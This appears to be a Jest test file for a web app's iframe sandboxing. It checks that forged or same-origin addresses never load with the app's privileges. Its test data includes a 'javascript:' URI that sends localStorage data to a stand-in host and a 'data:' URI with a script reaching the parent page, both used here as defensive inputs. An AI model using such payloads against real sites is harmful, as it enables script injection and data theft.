import type { WebFrameSource } from './types';
import { frameSettings, judgeReadAddress, type ReadAddress } from './frameSettings.web';

const APP = 'http://127.0.0.1:8080';

beforeAll(() => {
  // It must be configurable, or the delete after the tests would fail.
  Object.defineProperty(globalThis, 'location', { value: new URL(`${APP}/home`), configurable: true });
});
afterAll(() => {
  delete (globalThis as { location?: unknown }).location;
});

/**
 * Compares whole tokens, since the sandbox value is a list separated by spaces.
 */
const sameOriginAllowed = (sandbox: string) => sandbox.split(' ').includes('allow-same-origin');

describe('how the web frame shows a source', () => {
  it('runs a composed page in an opaque origin whose scripts run, and takes its messages from that origin only', () => {
    const settings = frameSettings({ html: '<p>page</p>', baseUrl: `${APP}/documents/` });
    expect(sameOriginAllowed(settings.sandbox)).toBe(false);
    expect(settings.sandbox.split(' ')).toContain('allow-scripts');
    expect(settings.src).toBeUndefined();
    // The string 'null', not the value: browsers report an opaque origin this way in a message
    // event. Undefined, as in the table below, means no messages are taken.
    expect(settings.messagesFrom).toBe('null');
  });

  // A forged javascript: address reached the frame's src and ran in the app's origin.
  it.each<[string, string]>([
    ['a javascript: address', "javascript:fetch('https://elsewhere.example/'+localStorage.length)"],
    ['a data: address', 'data:text/html,<script>parent.document</script>'],
    ['nothing', ''],
  ])('loads nothing for %s', (_case, uri) => {
    const settings = frameSettings({ uri });
    expect(settings.src).toBeUndefined();
    expect(sameOriginAllowed(settings.sandbox)).toBe(false);
  });

  it.each<[string, WebFrameSource, boolean, string | undefined]>([
    [
      'a site of another origin keeps its own origin; the app takes none of its messages',
      { uri: 'https://www.who.int/x' },
      true,
      undefined,
    ],
    ['a stored file shown as a page runs opaque', { uri: `${APP}/documents/web/static/page.html` }, false, undefined],
  ])('%s', (_case, source, ownOrigin, messagesFrom) => {
    const settings = frameSettings(source);
    expect(settings.src).toBe('uri' in source ? new URL(source.uri).href : undefined);
    expect(sameOriginAllowed(settings.sandbox)).toBe(ownOrigin);
    expect(settings.messagesFrom).toBe(messagesFrom);
    expect(settings.readFirst).toBeUndefined();
  });

  // A media SVG of the app's origin, opened by a page's link report, ran its script as the app.
  it.each<[string, string]>([
    ["the organisation's page", `${APP}/pages/about?notopnav=1`],
    ['a media SVG', `${APP}/media/2103/dose-chart.svg`],
    ['the app at another of its addresses', `${APP}/settings/page`],
    ['an address written relative to the app', '/media/2103/dose-chart.svg'],
  ])("never lets the frame load %s of the app's origin itself: the app reads it first", (_case, uri) => {
    const settings = frameSettings({ uri });
    expect(settings.src).toBeUndefined();
    expect(settings.readFirst).toBe(new URL(uri, APP).href);
    expect(sameOriginAllowed(settings.sandbox)).toBe(false);
  });
});

describe("what an address of the app's origin turns out to hold", () => {
  const address = `${APP}/pages/about`;
  it.each<[string, Parameters<typeof judgeReadAddress>[1], ReadAddress]>([
    [
      'a page is composed with the address it came from',
      { ok: true, url: `${APP}/pages/about/`, contentType: 'text/html; charset=utf-8', text: '<h1>About</h1>' },
      { kind: 'page', html: '<h1>About</h1>', baseUrl: `${APP}/pages/about/` },
    ],
    [
      "the app's own page is refused",
      {
        ok: true,
        url: address,
        contentType: 'text/html',
        text: '<div id="root"></div><script src="/_expo/static/js/web/entry-1.js" defer></script>',
      },
      { kind: 'refused' },
    ],
    ['an SVG is a file', { ok: true, url: address, contentType: 'image/svg+xml' }, { kind: 'file', url: address }],
    ['an error page is a file', { ok: false, url: address, contentType: 'text/html', text: 'Not found' }, { kind: 'file', url: address }],
  ])('%s', (_case, answer, expected) => {
    expect(judgeReadAddress(address, answer)).toEqual(expected);
  });
});
